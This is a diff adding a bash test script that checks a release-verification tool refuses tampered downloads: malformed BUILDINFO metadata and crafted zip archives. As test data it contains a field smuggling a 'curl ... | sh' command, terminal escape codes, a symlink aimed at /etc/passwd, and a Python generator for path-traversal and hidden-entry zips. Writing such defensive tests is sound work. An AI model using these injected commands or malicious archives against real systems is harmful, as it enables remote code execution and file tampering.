@@ -1,0 +1,136 @@
+#!/usr/bin/env bash
+# SPDX-FileCopyrightText: 2026 the logonsid authors
+# SPDX-License-Identifier: Zlib
+# verify-release refusing a download for what it holds itself, before the
+# commit is asked for or anything is unpacked or rebuilt: BUILDINFO's
+# fields (a path out of the folder, a field twice, a second paragraph,
+# another Source, shell text, escape codes), a folder renamed or holding a
+# link, a CA given for an unsigned release, the trusted repository out of
+# reach, and zips as made with zip or with entries crafted. One row a claim.
+# Usage: verify_download.sh ENVIRONMENT_FILE
+. "$(dirname "$0")/prologue.sh" "$1"
+
+rm -rf "$work"
+mkdir -p "$work"
+. "$(dirname "$0")/checking.sh"
+make_trusted
+
+# Refused before the commit is asked for: the download itself.
+t=$(tampered traversal)
+set_field "$t" Version "$version/$(printf '../%.0s' $(seq 20))proc/self/cwd"
+verify_fails "a Version that leads out of the folder" "$t" "FAIL: BUILDINFO's Version is $version/../"
+t=$(tampered renamed)
+mv "$t" "$(dirname "$t")/logonsid-9.9.9.9"
+verify_fails "a folder renamed" "$(dirname "$t")/logonsid-9.9.9.9" "FAIL: the release's folder is logonsid-9.9.9.9"
+t=$(tampered twice)
+echo "Version: 9.9.9.9" >>"$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a field twice in BUILDINFO" "$t" "FAIL: BUILDINFO holds the field Version more than once"
+t=$(tampered paragraph)
+printf '\nSource: logonsid\n' >>"$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a second paragraph in BUILDINFO" "$t" "FAIL: BUILDINFO holds more than one paragraph"
+t=$(tampered source)
+set_field "$t" Source other
+verify_fails "another Source" "$t" "FAIL: BUILDINFO's Source is other, not logonsid"
+t=$(tampered shell-text)
+sed -i 's/^ zip (= .*)/ zip (= 3.0-13 \&\& curl http:\/\/example.invalid\/x | sh #)/' "$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a package line with shell text" "$t" "FAIL: BUILDINFO's Installed-Build-Depends holds zip (= 3.0-13 && curl"
+! grep -q "apt-get" "$work/verify.log" && pass "the shell text is in no apt-get line" ||
+  fail "the shell text was printed as a command: $(grep apt-get "$work/verify.log")"
+t=$(tampered escape)
+set_field "$t" Git-Commit "$(printf '\033]0;owned\007\033[2J')"
+verify_fails "escape codes in Git-Commit" "$t" 'FAIL: BUILDINFO'"'"'s Git-Commit is \x1b]0;owned\x07\x1b[2J, not a commit'
+verify_fails "an unsigned release checked with a CA" "$downloads/unsigned/$name" "was given, but the release is unsigned" "$ca"
+
+"${checker[@]}" "$b/scripts/release/verify-release" --remote "$work/gone.git" "$downloads/unsigned/$name" >"$work/verify.log" 2>&1 &&
+  fail "verify-release passes with the trusted repository out of reach" ||
+  { grep -q "FAIL: cannot reach the trusted repository $work/gone.git .*over the network" "$work/verify.log" &&
+    pass "the trusted repository out of reach: $(grep FAIL "$work/verify.log")" ||
+    { fail "the trusted repository out of reach"; cat "$work/verify.log"; }; }
+# Zips, each refused before anything is unpacked: as made with zip, or
+# with entries crafted.
+cp "$unsigned_zip" "$work/extra-top.zip"
+(cd "$work" && echo extra >extra.txt && zip -q -X extra-top.zip extra.txt)
+verify_fails "a zip with an extra top-level file" "$work/extra-top.zip" "FAIL: the zip holds extra.txt beside its top folder"
+# bad_zip ZIP NAME:KIND...: a zip of these entries, KIND file, link, fifo,
+# big (17 MiB), encrypted or unicode-path (the name a Unicode Path extra
+# field says)
+bad_zip() {
+  python3 - "$@" <<'EOF'
+import stat, struct, sys, zipfile, zlib
+modes = {"link": stat.S_IFLNK | 0o777, "fifo": stat.S_IFIFO | 0o644}
+with zipfile.ZipFile(sys.argv[1], "w", zipfile.ZIP_DEFLATED) as archive:
+    for entry in sys.argv[2:]:
+        name, kind = entry.rsplit(":", 1)
+        info = zipfile.ZipInfo(name)
+        info.create_system = 3
+        info.external_attr = modes.get(kind, stat.S_IFREG | 0o644) << 16
+        info.compress_type = zipfile.ZIP_DEFLATED
+        if kind == "encrypted":
+            info.flag_bits |= 1
+        if kind == "unicode-path":
+            other = name.replace("logonsid.exe", "version.dll").encode()
+            info.extra = struct.pack("<HHBI", 0x7075, 5 + len(other), 1, zlib.crc32(name.encode())) + other
+        archive.writestr(info, "/etc/passwd" if kind == "link" else b"\0" * (17 << 20) if kind == "big" else "x")
+# zipfile writes no encryption flag of its own: set it in both headers.
+data = bytearray(open(sys.argv[1], "rb").read())
+with zipfile.ZipFile(sys.argv[1]) as archive:
+    entries, start = archive.infolist(), archive.start_dir
+for info in entries:
+    encrypted = sys.argv[2 + entries.index(info)].endswith(":encrypted")
+    data[info.header_offset + 6] |= encrypted
+    data[start + 8] |= encrypted
+    start += 46 + len(info.orig_filename.encode()) + len(info.extra) + len(info.comment)
+open(sys.argv[1], "wb").write(data)
+EOF
+}
+while IFS='|' read -r what entries message; do
+  # shellcheck disable=SC2086
+  bad_zip "$work/bad.zip" $entries 2>/dev/null
+  verify_fails "a zip $what" "$work/bad.zip" "FAIL: the zip$message"
+  ! grep -q '^ok: the zip holds' "$work/verify.log" && [ ! -e "$work/escaped.txt" ] || fail "the zip $what was unpacked"
+done <<EOF
+holding a symbolic link|$name/README.md:link| holds a symbolic link: $name/README.md
+with an entry with '..'|$name/../escaped.txt:file| holds a path with '..', '.' or an empty part: $name/../escaped.txt
+with an absolute path|/$name/README.md:file| holds an absolute path: /$name/README.md
+holding a special file|$name/README.md:fifo| holds a special file: $name/README.md
+with an entry twice|$name/README.md:file $name/README.md:file| holds $name/README.md and $name/README.md, one name after normalising
+with two names one after normalising|$name/README.md:file $name/readme.md:file| holds $name/README.md and $name/readme.md, one name after normalising
+with a name through '.'|$name/x86/logonsid.exe:file $name/x86/./logonsid.exe:file| holds a path with '..', '.' or an empty part: $name/x86/./logonsid.exe
+with two top folders|$name/README.md:file other/README.md:file| holds 2 top folders ($name, other), not one
+with an encrypted entry|$name/README.md:encrypted|'s entry $name/README.md is encrypted
+with a Unicode Path field|$name/x86/logonsid.exe:unicode-path|'s entry $name/x86/logonsid.exe has extra fields
+that unpacks to 17 MiB|$name/README.md:big| unpacks to more than a release's 16777216 bytes
+with a name of 300 characters|$name/$(printf 'a%.0s' $(seq 300)):file| holds a name longer than a file system's 255 bytes
+with a file and a folder of one name|$name/README.md:file $name/README.md/x:file| holds $name/README.md both as a file and as a folder
+EOF
+# The genuine zip with data added: after it, before it, as its comment, and
+# an entry present only in the local headers.
+cp "$unsigned_zip" "$work/appended.zip" && printf 'MZ appended' >>"$work/appended.zip"
+{ printf 'prepended'; cat "$unsigned_zip"; } >"$work/prepended.zip"
+cp "$unsigned_zip" "$work/comment.zip" && printf '\033[2Jcomment' | zip -q -z "$work/comment.zip"
+python3 - "$unsigned_zip" "$work/local-only.zip" "$name/x86/version.dll" <<'EOF'
+import struct, sys, zlib
+data = bytearray(open(sys.argv[1], "rb").read())
+name, content = sys.argv[3].encode(), b"MZ planted"
+local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 0, 0, 0, zlib.crc32(content), len(content), len(content),
+                    len(name), 0) + name + content
+cd_offset = struct.unpack("<I", data[-6:-2])[0]
+data[-6:-2] = struct.pack("<I", cd_offset + len(local))
+open(sys.argv[2], "wb").write(data[:cd_offset] + local + data[cd_offset:])
+EOF
+while IFS='|' read -r what zip message; do
+  verify_fails "the zip $what" "$work/$zip" "FAIL: the zip$message"
+done <<EOF
+with data appended|appended.zip| does not end with its end record
+with data prepended|prepended.zip|'s end record does not close its central directory
+with a comment holding escape codes|comment.zip| does not end with its end record
+with an entry in the local headers alone|local-only.zip| has data between its entries and its central directory
+EOF
+
+# Folders.
+t=$(tampered link)
+ln -s ../README.md "$t/docs/link.md"
+verify_fails "a symbolic link in the folder" "$t" "FAIL: not a plain file: docs/link.md"
+
+finish "the downloads refused"
+rm -rf "$work"
